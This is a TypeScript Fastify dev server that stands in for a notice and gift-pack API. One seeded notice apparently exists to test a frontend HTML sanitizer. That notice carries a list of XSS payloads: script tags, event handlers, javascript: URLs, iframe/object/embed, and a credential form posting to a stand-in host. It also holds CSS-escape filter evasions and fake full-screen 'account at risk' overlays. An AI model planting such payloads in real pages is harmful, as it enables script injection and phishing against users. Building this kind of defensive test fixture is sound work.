import type { FastifyInstance, FastifyRequest } from 'fastify';
import { requireMember } from '../auth';
import { fail, ok, page, slicePage } from '../envelope';
import type { DevState } from '../state';
import type { RouteOptions, StateRef } from './route_types';

/** One stored notice; the content is HTML with `{{pictures}}` standing for the picture folder. */
export interface SeedNotice {
  noticeId: number;
  noticeTitle: string;
  noticeType: string;
  createTime: string;
  content: string;
}

export interface NoticeFamily {
  /** In the order the list sends them: newest first. */
  notices: SeedNotice[];
  /** Remaining community gift packs per member id; may hold a fraction, as the server's may. */
  giftbags: Map<number, number>;
}

/** Where the stand-in serves the notices' pictures (below the API so the dev proxy passes it). */
export const PICTURE_PATH = '/api/system/notice/picture';

/** The notice whose HTML tries every active trick; it sits on the list's second page. */
export const HOSTILE_NOTICE_ID = 113;
/**
 * The notice with rich text: headings, an in-page anchor, a good picture and a broken one, a
 * table, bold text, a list and inline text styles.
 */
export const PICTURE_NOTICE_ID = 125;

const HOSTILE_CONTENT = [
  // Margins are allowed, so this one keeps its place: pulled up over the title and the app bar.
  `<div style="margin-top:-300px;height:300px;background-color:#fff;color:#c00">负边距遮罩</div>`,
  '<h2>系统维护公告</h2>',
  '<p>本周六凌晨进行系统维护，届时暂停服务。</p>',
  "<script>window.__pwned = 'script'; alert('script');</script>",
  `<img src="{{pictures}}/banner.svg" alt="维护" onerror="window.__pwned='onerror'" onload="window.__pwned='onload'">`,
  `<img src="{{pictures}}/missing.png" onerror="window.__pwned='broken';alert('broken')">`,
  `<p onclick="window.__pwned='click'">维护期间请勿操作资产。</p>`,
  `<a href="javascript:window.__pwned='link'">点此领取补偿</a>`,
  `<a href="https://example.invalid/phish" target="_blank">外部链接</a>`,
  `<iframe src="javascript:window.top.__pwned='iframe'"></iframe>`,
  `<object data="javascript:window.__pwned='object'"></object>`,
  `<embed src="javascript:window.__pwned='embed'">`,
  `<form action="https://example.invalid/steal"><input name="pwd" value="1"><button>提交</button></form>`,
  `<div style="background-image:url(javascript:window.__pwned='style')">背景</div>`,
  `<svg onload="window.__pwned='svg'"><circle r="4"></circle></svg>`,
  `<style>body{display:none}</style>`,
  `<meta http-equiv="refresh" content="0;url=javascript:window.__pwned='meta'">`,
  // Styles that lift a box out of the notice and over the app: a fake full-screen message and
  // the same with every spelling of the position.
  `<div style="position:fixed;inset:0;z-index:99999;background-color:#fff;color:#c00">账户异常，请联系客服</div>`,
  `<div style="posit\\69 on:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">转义属性名遮罩</div>`,
  `<div style="\\000070osition:fixed;top:0;left:0;width:100%;height:120px">六位转义遮罩</div>`,
  `<div style="POSITION:FIXED;INSET:0;Z-INDEX:99999">大写遮罩</div>`,
  `<div style="position:\\66 ixed;top:0;left:0;right:0;height:120px">转义取值遮罩</div>`,
  `<div style="position/**/:/**/fixed !important;inset:0">注释遮罩</div>`,
  `<div style="position:absolute;top:0;left:0;width:100%;height:120px;z-index:99999">绝对定位遮罩</div>`,
  `<div style="position:sticky;top:0;z-index:99999">吸顶遮罩</div>`,
  `<div style="transform:translateY(-600px);height:120px;background-color:#fff">变换遮罩</div>`,
  // Styles that fetch an address through escapes the browser decodes after any text filter.
  `<div style="background-image:u\\72 l(https://example.invalid/escaped.png);height:20px">转义地址背景</div>`,
  `<div style="b\\61 ckground:\\75 rl(https://example.invalid/escaped-name.png)">转义属性背景</div>`,
  `<div style="background:u\\000072l(https://example.invalid/six-digit.png)">六位转义背景</div>`,
  `<ul style="list-style-image:u\\72 l(https://example.invalid/marker.png)"><li>列表标记</li></ul>`,
  `<style>@import url(https://example.invalid/import.css);</style>`,
  `<style>@\\69mport "https://example.invalid/escaped-import.css";</style>`,
  // Media fetch their addresses at once; an open dialog draws over the page.
  `<audio autoplay src="https://example.invalid/alarm.mp3"></audio>`,
  `<audio autoplay><source src="https://example.invalid/alarm-source.mp3"></audio>`,
  `<video autoplay muted src="https://example.invalid/clip.mp4" poster="https://example.invalid/poster.png"></video>`,
  `<video><source src="https://example.invalid/clip-source.mp4"><track default src="https://example.invalid/captions.vtt"></video>`,
  '<dialog open>账户存在风险，请立即联系客服</dialog>',
  '<h3>补偿说明</h3>',
  '<p>维护结束后将统一发放补偿。</p>',
].join('');

const PICTURE_CONTENT = [
  '<h2>活动说明</h2>',
  '<p><a href="#rules">查看活动规则</a></p>',
  `<p><img src="{{pictures}}/banner.svg" alt="活动海报"></p>`,
  `<p><img src="{{pictures}}/missing.png" alt="失效图片"></p>`,
  '直接写在正文里的文字',
  '<table><tr><th>等级</th><th>奖励</th></tr><tr><td>V1</td><td>10</td></tr></table>',
  '<p style="height:1200px">活动期间每日签到可得奖励。</p>',
  '<p>签到奖励<b>每日发放</b>：</p>',
  '<ul><li>连续签到三天</li><li>连续签到七天</li></ul>',
  '<p style="color:#e84a3c;font-weight:bold;text-align:center;border:1px solid #e84a3c">以活动页面为准</p>',
  '<h3 id="rules">活动规则</h3>',
  '<p>每位会员每日限领一次。</p>',
].join('');

/** 25 notices: page 1 and 2 hold ten each, page 3 five. */
export function seedNotices(): SeedNotice[] {
  const notices: SeedNotice[] = [];
  for (let id = 125; id >= 101; id -= 1) {
    const day = String(id - 100).padStart(2, '0');
    notices.push({
      noticeId: id,
      noticeTitle: `平台公告第${id - 100}期`,
      noticeType: id % 2 === 0 ? '通知' : '公告',
      createTime: `2026-12-${day} 09:30:00`,
      content: `<p>这是第${id - 100}期公告的正文。</p>`,
    });
  }
  const hostile = notices.find((n) => n.noticeId === HOSTILE_NOTICE_ID);
  if (hostile) {
    hostile.noticeTitle = '系统维护公告';
    hostile.content = HOSTILE_CONTENT;
  }
  const pictured = notices.find((n) => n.noticeId === PICTURE_NOTICE_ID);
  if (pictured) {
    pictured.noticeTitle =
      '年终回馈活动正式开启，参与活动即可领取社团礼包，详情请查看活动规则与说明';
    pictured.content = PICTURE_CONTENT;
  }
  return notices;
}

export function noticeFamily(state: DevState): NoticeFamily {
  return state.family('notices', () => ({
    notices: seedNotices(),
    // Member A holds gift packs; member B none.
    giftbags: new Map([[1, 3]]),
  }));
}

function pictureBase(request: FastifyRequest): string {
  return `${request.protocol}://${request.host}${PICTURE_PATH}`;
}

/** The server's notice record: the list and the details share the same twelve keys. */
function noticeRecord(notice: SeedNotice, request: FastifyRequest): Record<string, unknown> {
  return {
    searchValue: null,
    createBy: 'admin',
    createTime: notice.createTime,
    updateBy: '',
    updateTime: null,
    remark: null,
    params: {},
    noticeId: notice.noticeId,
    noticeTitle: notice.noticeTitle,
    noticeType: notice.noticeType,
    noticeContent: notice.content.replaceAll('{{pictures}}', pictureBase(request)),
    status: '0',
  };
}

const BANNER_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="320" height="120" viewBox="0 0 320 120">
<rect width="320" height="120" rx="8" fill="#e84a3c"/>
<circle cx="60" cy="60" r="34" fill="#ffd15c"/>
<rect x="120" y="40" width="160" height="14" rx="7" fill="#fff"/>
<rect x="120" y="66" width="110" height="14" rx="7" fill="#ffe3de"/>
</svg>`;

/**
 * Notices (no token: anyone may read them) and the "综合" tab's gift-pack count (the token's
 * own member only).
 */
export function registerNoticeRoutes(
  app: FastifyInstance,
  state: StateRef,
  _options: RouteOptions,
) {
  app.get('/api/system/notice/list', async (request) => {
    const query = request.query as { pageNum?: string; pageSize?: string };
    const { notices } = noticeFamily(state());
    const rows = slicePage(notices, query.pageNum, query.pageSize).map((n) =>
      noticeRecord(n, request),
    );
    return page(rows, notices.length);
  });

  app.get(`${PICTURE_PATH}/:name`, async (request, reply) => {
    const { name } = request.params as { name: string };
    if (name !== 'banner.svg') return reply.code(404).type('text/plain').send('Not Found');
    return reply.type('image/svg+xml').send(BANNER_SVG);
  });

  app.get('/api/system/notice/:noticeId', async (request) => {
    const { noticeId } = request.params as { noticeId: string };
    const id = /^\d+$/.test(noticeId) ? Number(noticeId) : Number.NaN;
    const notice = noticeFamily(state()).notices.find((n) => n.noticeId === id);
    if (!notice) return fail('公告不存在');
    return ok(noticeRecord(notice, request));
  });

  app.get('/api/grow/info/getGiftbagNum', async (request, reply) => {
    const member = requireMember(state(), request, reply);
    if (!member) return reply;
    return ok(noticeFamily(state()).giftbags.get(member.id) ?? 0);
  });
}
